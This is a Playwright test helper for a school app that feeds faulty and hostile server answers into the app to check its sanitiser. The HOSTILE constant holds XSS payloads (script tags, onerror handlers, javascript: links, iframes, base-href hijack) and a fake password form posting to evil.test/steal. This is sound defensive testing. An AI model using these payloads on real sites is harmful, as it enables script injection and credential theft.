import type { Page, Route } from '@playwright/test';
import { BUSY, expect } from './fixtures';
import { ORIGIN, STUDENT_API, TEACHER_API } from './wire';

/** The ways a school server's answer can go wrong. */
export const FAULTS = [
  'drop',
  'http500',
  'notJson',
  'empty',
  'noPayload',
  'wrongTypes',
  'wrongShapes',
  'hostile',
  'huge',
] as const;
export type Fault = (typeof FAULTS)[number];

const PWN = 'window.__pwned=(window.__pwned||0)+1';

/** Every link and control of the corpus carries this word, so that the test can find and tap it. */
export const TAP = 'tap-me';
/** The one web address of the corpus: the only thing server text may open, in the system browser. */
export const WEB_LINK = 'https://school.example/circular-12.html';

const FORM = `<form action="https://evil.test/steal" method="post"><input name="password" value="${TAP}"><button type="submit">Send ${TAP}</button></form>`;

/**
 * Every attack at once, so that each text field gets all of them. The `javascript:` address comes
 * first: a text used as an address starts with it. One line, so that the `//` after it comments out
 * the rest when it is run as script.
 */
export const HOSTILE = [
  `javascript:${PWN}//`,
  `<img src=x onerror="${PWN}">`,
  `<script>${PWN}</script>`,
  `<svg onload="${PWN}"><a href="javascript:${PWN}">svg ${TAP}</a></svg>`,
  `<a href="javascript:${PWN}">script ${TAP}</a>`,
  `<a href="#" onclick="${PWN}">handler ${TAP}</a>`,
  // the toolkit acts on classes and data attributes anywhere in the page
  `<a class="popup-open" data-popup='<div class="popup">${FORM}</div>' href="#">popup ${TAP}</a>`,
  `<a class="close-custom-modal" data-dismiss="app" href="#">dismiss ${TAP}</a>`,
  `<a class="link" data-view="#none" href="/fee/">view ${TAP}</a>`,
  `<a data-reload-all="true" data-clear-previous-history="true" href="/fee/">reload ${TAP}</a>`,
  `<a class="panel-open back" data-panel="left" href="#">panel ${TAP}</a>`,
  `<button class="popup-open" data-popup=".popup-notice">button ${TAP}</button>`,
  // in-app routes, by path, by hash and by data attribute
  `<a href="/profile/">route ${TAP}</a>`,
  `<a href="#!/profile/">hash ${TAP}</a>`,
  `<a class="link" data-href="/profile/" href="#">data-href ${TAP}</a>`,
  `<a href="/test/">Payment Successful ${TAP}</a>`,
  // targets
  `<a class="external" target="_system" href="/accounts/">system ${TAP}</a>`,
  `<a target="_self" href="/fee/">self ${TAP}</a>`,
  `<a target="_top" href="https://evil.test/top">top ${TAP}</a>`,
  `<a target="_blank" href="${WEB_LINK}">web ${TAP}</a>`,
  `<a href="mailto:office@evil.test">mail ${TAP}</a>`,
  `<a href="tel:+100">call ${TAP}</a>`,
  FORM,
  `<div id="app" class="page" data-name="home" style="position:fixed;inset:0;z-index:99999;background:#c00">cover ${TAP}</div>`,
  `<iframe src="https://evil.test/frame"></iframe><object data="https://evil.test/o"></object><embed src="https://evil.test/e">`,
  `<style>#app{display:none}</style><link rel="stylesheet" href="https://evil.test/s.css">`,
  `<meta http-equiv="refresh" content="0;url=/test/"><base href="https://evil.test/">`,
].join('');

/** A text of 1 MB, and markup of 20,000 elements. */
export const HUGE_TEXT = 'N'.repeat(1_000_000);
export const HUGE_MARKUP = '<b>x</b>'.repeat(20_000);

type Json = null | boolean | number | string | Json[] | { [k: string]: Json };

const mapTexts = (value: Json, to: (text: string) => Json, key = ''): Json => {
  if (Array.isArray(value)) return value.map((v) => mapTexts(v, to));
  if (value && typeof value === 'object')
    return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, mapTexts(v, to, k)]));
  if (typeof value === 'string' && key !== 'status') return to(value);
  return value;
};

/**
 * Every leaf, at every depth, of the other kind: texts become numbers, numbers and flags text. An
 * answer that is itself a list (the tracking server's) keeps its elements, each changed so.
 */
export function wrongTypes(value: Json, key = ''): Json {
  if (Array.isArray(value)) return value.map((v) => wrongTypes(v));
  if (value && typeof value === 'object')
    return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, wrongTypes(v, k)]));
  if (key === 'status') return value;
  if (typeof value === 'number' || typeof value === 'boolean') return String(value);
  if (typeof value === 'string') return value === '' ? 0 : 12;
  return value;
}

/**
 * Every list and record below the answer itself of the other kind, at every depth, its contents
 * turned likewise: a list becomes a record keyed by position, a record the list of its values.
 */
export function wrongShapes(value: Json, depth = 0): Json {
  if (Array.isArray(value)) {
    const items = value.map((v) => wrongShapes(v, depth + 1));
    return depth === 0 ? items : Object.fromEntries(items.map((v, i) => [String(i), v]));
  }
  if (value && typeof value === 'object') {
    const entries = Object.entries(value).map(([k, v]): [string, Json] => [
      k,
      k === 'status' ? v : wrongShapes(v, depth + 1),
    ]);
    return depth === 0 ? Object.fromEntries(entries) : entries.map(([, v]) => v);
  }
  return value;
}

/** Every text in the answer replaced by all the attacks at once. */
export const hostile = (value: Json): Json => mapTexts(value, () => HOSTILE);

/** How much of an answer the huge texts may make up, so that the run stays short. */
const HUGE_BUDGET = 6_000_000;

/**
 * The texts of the answer, in order, replaced by the 1 MB text and the 20,000-element markup, in
 * turns that give each field of a list's first two records both, until 6 MB are spent; the texts
 * after that stay as they were.
 */
export function huge(value: Json, turn = 0, key = '', budget = { left: HUGE_BUDGET }): Json {
  if (Array.isArray(value)) return value.map((v, i) => huge(v, turn + i, '', budget));
  if (value && typeof value === 'object')
    return Object.fromEntries(Object.entries(value).map(([k, v], j) => [k, huge(v, turn + j, k, budget)]));
  if (typeof value !== 'string' || key === 'status' || budget.left <= 0) return value;
  const text = turn % 2 === 0 ? HUGE_TEXT : HUGE_MARKUP;
  budget.left -= text.length;
  return text;
}

/** A true status alone; for a list answer, each element with every field missing. */
const only = (real: Json & { status?: unknown }): Json =>
  Array.isArray(real)
    ? real.length
      ? real.map(() => ({}))
      : [{}]
    : { status: (real.status ?? true) as Json };

/** Who answers a call: the school server as either app sees it, or an outside service of the tracker. */
export type Service = 'student' | 'teacher' | 'tracker' | 'geocoder';

const BASES: Record<Service, string> = {
  student: STUDENT_API,
  teacher: TEACHER_API,
  tracker: `${ORIGIN}/tracker/`,
  geocoder: `${ORIGIN}/geocoder/`,
};
/** The tracking server answers a list; an empty one is its empty answer. */
const EMPTY: Record<Service, Json> = { student: {}, teacher: {}, tracker: [], geocoder: {} };

/** What a fault put in place has served so far. */
export interface Injected {
  /** Answers served (or connections dropped) in place of the school's. */
  served: number;
  /** The JSON answers among them. */
  bodies: unknown[];
}

/**
 * Answers the calls that match with the fault, derived from the real answer where it needs one;
 * counts what it served.
 */
export async function injectFault(
  page: Page,
  service: Service,
  call: string,
  fault: Fault,
): Promise<Injected> {
  const base = BASES[service];
  const injected: Injected = { served: 0, bodies: [] };
  const answer = async (route: Route) => {
    const json = (body: unknown) => {
      injected.bodies.push(body);
      return route.fulfill({
        status: 200,
        contentType: 'application/json',
        headers: { 'access-control-allow-origin': '*' },
        body: JSON.stringify(body),
      });
    };
    switch (fault) {
      case 'drop':
        return route.abort('connectionreset');
      case 'http500':
        return route.fulfill({
          status: 500,
          contentType: 'text/html',
          body: '<h1>Internal Server Error</h1>',
        });
      case 'notJson':
        return route.fulfill({
          status: 200,
          contentType: 'application/json',
          body: '{"status": true, "oops',
        });
      case 'empty':
        return json(EMPTY[service]);
    }
    const real = (await (await route.fetch()).json()) as Json & { status?: unknown };
    if (fault === 'noPayload') return json(only(real));
    const turn = { wrongTypes, wrongShapes, hostile, huge }[fault];
    return json(turn(real));
  };
  await page.route(
    (url) => {
      if (!url.href.startsWith(base)) return false;
      const rest = url.href.slice(base.length);
      return rest === call || rest.startsWith(`${call}/`) || rest.startsWith(`${call}?`);
    },
    async (route: Route) => {
      await answer(route);
      injected.served++;
    },
  );
  return injected;
}

/** Every text and number the fault's answers hold, as the store would keep it. */
export function servedTexts(injected: Injected): Set<string> {
  const texts = new Set<string>();
  const walk = (v: unknown) => {
    if (Array.isArray(v)) v.forEach(walk);
    else if (v && typeof v === 'object') Object.values(v).forEach(walk);
    else if (v !== null && v !== undefined) texts.add(String(v));
  };
  injected.bodies.forEach(walk);
  return texts;
}

/** The fault reached the app: a row whose call is misnamed fails here instead of passing untouched. */
export async function expectServed(injected: Injected, call: string): Promise<void> {
  await expect
    .poll(() => injected.served, { message: `no "${call}" call was answered with the fault` })
    .toBeGreaterThan(0);
}

/**
 * The page has settled: nothing is loading, no page is moving, and the document has not changed for
 * a moment (an answer's alert or a navigation it starts shows by then).
 */
export async function settle(page: Page, timeout?: number): Promise<void> {
  await expect(page.locator(`${BUSY}, .view.router-transition`)).toHaveCount(0, { timeout });
  const quiet = () =>
    page.evaluate(
      () =>
        new Promise<void>((resolve) => {
          let quiet: ReturnType<typeof setTimeout>;
          const done = () => {
            observer.disconnect();
            clearTimeout(quiet);
            clearTimeout(cap);
            resolve();
          };
          const observer = new MutationObserver(() => {
            clearTimeout(quiet);
            quiet = setTimeout(done, 150);
          });
          observer.observe(document, {
            subtree: true,
            childList: true,
            attributes: true,
            characterData: true,
          });
          quiet = setTimeout(done, 150);
          // a screen with a running carousel or clock never goes quiet for long
          const cap = setTimeout(done, 3000);
        }),
    );
  await quiet().catch(async (e: Error) => {
    // the page was replaced (a logout returns to the role chooser): wait on the new one
    if (!/context was destroyed|navigat/i.test(e.message)) throw e;
    await page.waitForLoadState();
    await quiet();
  });
}

/**
 * Records what the page asks to open in another window, from the first page load on; the opened
 * window is not made (the app sees a blocked pop-up).
 */
export async function watchWindows(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const opened: unknown[][] = [];
    (window as unknown as { __opened: unknown[][] }).__opened = opened;
    window.open = (...args: unknown[]) => {
      opened.push(args.map(String));
      return null;
    };
  });
  await page.context().route(/^https:\/\/(school\.example|evil\.test)\//, (route) => route.abort());
}

/** The window.open calls made since the page loaded. */
export const openedWindows = (page: Page): Promise<string[][]> =>
  page.evaluate(() => (window as unknown as { __opened?: string[][] }).__opened ?? []);

/**
 * Marks every link and control that server text put on the page, and lists the attributes on
 * elements of server text that the toolkit would act on. An element of server text is the parent of
 * a text holding the corpus word without tags (a text shown as it was sent still shows its tags);
 * a control of server text is such an element, an input holding the word, and the controls of a
 * form that holds one.
 */
export async function markServerControls(
  page: Page,
): Promise<{ count: number; hooks: string[]; webLinks: number }> {
  return page.evaluate(
    ([tap, web]) => {
      const fromServer = new Set<Element>();
      const walker = document.createTreeWalker(document.body, NodeFilter.SHOW_TEXT);
      for (let node = walker.nextNode(); node; node = walker.nextNode()) {
        const value = node.nodeValue ?? '';
        if (value.includes(tap) && !value.includes('<') && node.parentElement)
          fromServer.add(node.parentElement);
      }
      for (const el of document.querySelectorAll(`[value*="${tap}"]`)) fromServer.add(el);
      const hooks: string[] = [];
      // the app's own holders of sanitised markup (their text comes from tags the sanitiser dropped)
      const holders = '.rich-text, .dialog-text, rich-run';
      for (const el of fromServer)
        if (!el.matches(holders))
          for (const { name } of el.attributes)
            if (/^(class|id|style|data-.*|on.*|form.*)$/i.test(name)) hooks.push(`<${el.localName} ${name}>`);
      const controls = 'a, button, input, select, textarea, label, summary, area';
      const marked = new Set<Element>();
      for (const el of fromServer) {
        if (el.matches(controls)) marked.add(el);
        const form = el.closest('form');
        if (form) for (const c of form.querySelectorAll(controls)) marked.add(c);
      }
      let count = 0;
      let webLinks = 0;
      for (const el of marked) {
        el.setAttribute('data-server-control', String(count++));
        if (el.getAttribute('href') === web) webLinks++;
      }
      return { count, hooks, webLinks };
    },
    [TAP, WEB_LINK] as const,
  );
}

/**
 * Taps each marked control as a user would, where it is in sight, and by a click event where it is
 * not; stops when one is gone.
 */
export async function tapServerControls(page: Page, count: number): Promise<void> {
  for (let i = 0; i < count; i++) {
    const control = page.locator(`[data-server-control="${i}"]`);
    const inSight = await control
      .evaluate(
        (el) => {
          el.scrollIntoView({ block: 'center' });
          const box = el.getBoundingClientRect();
          const hit = document.elementFromPoint(box.x + box.width / 2, box.y + box.height / 2);
          return box.width > 0 && box.height > 0 && hit !== null && (hit === el || el.contains(hit));
        },
        undefined,
        { timeout: 2000 },
      )
      .catch(() => null);
    // a tap took the page away: what changed is for the checks after the taps to tell
    if (inSight === null) return;
    if (inSight) await control.click({ force: true, timeout: 2000 });
    else await control.dispatchEvent('click', undefined, { timeout: 2000 });
  }
}

/**
 * What the app shows and holds that a tap in server text must not change: its open modals, that it
 * is shown, the page's address, injected script that ran.
 */
export const tapState = (page: Page) =>
  page.evaluate(() => ({
    modals: document.querySelectorAll('.modal-in, .panel-in, .popup-backdrop.backdrop-in').length,
    appShown: Boolean(document.querySelector('body > #app')?.checkVisibility()),
    address: location.href,
    pwned: (window as { __pwned?: unknown }).__pwned ?? null,
  }));

/**
 * Injected script that ran, plus injected markup that could run: the page's CSP already stops
 * inline handlers, so the markup itself is what shows a sanitiser that let something through.
 */
export async function pwned(page: Page): Promise<number> {
  const ran = await injectedRuns(page);
  const markup = await page.evaluate(() => {
    let markup = document.body.querySelectorAll(
      'script, iframe, object, embed, form[action*="evil.test"], meta[http-equiv], base, link[href*="evil.test"]',
    ).length;
    for (const style of document.querySelectorAll('style'))
      if (style.textContent?.includes('#app{display:none}')) markup++;
    for (const el of document.body.querySelectorAll('*')) {
      for (const attr of el.attributes) {
        if (/^on/i.test(attr.name) && attr.value.includes('__pwned')) markup++;
        if (
          /^(href|src|action|formaction|xlink:href|data)$/i.test(attr.name) &&
          /^\s*javascript:/i.test(attr.value)
        )
          markup++;
      }
    }
    return markup;
  });
  return ran + markup;
}

/** How often injected script ran: hostile texts set or count up window.__pwned. */
export async function injectedRuns(page: Page): Promise<number> {
  return page.evaluate(() => Number((window as { __pwned?: number }).__pwned ?? 0));
}

export { ORIGIN };
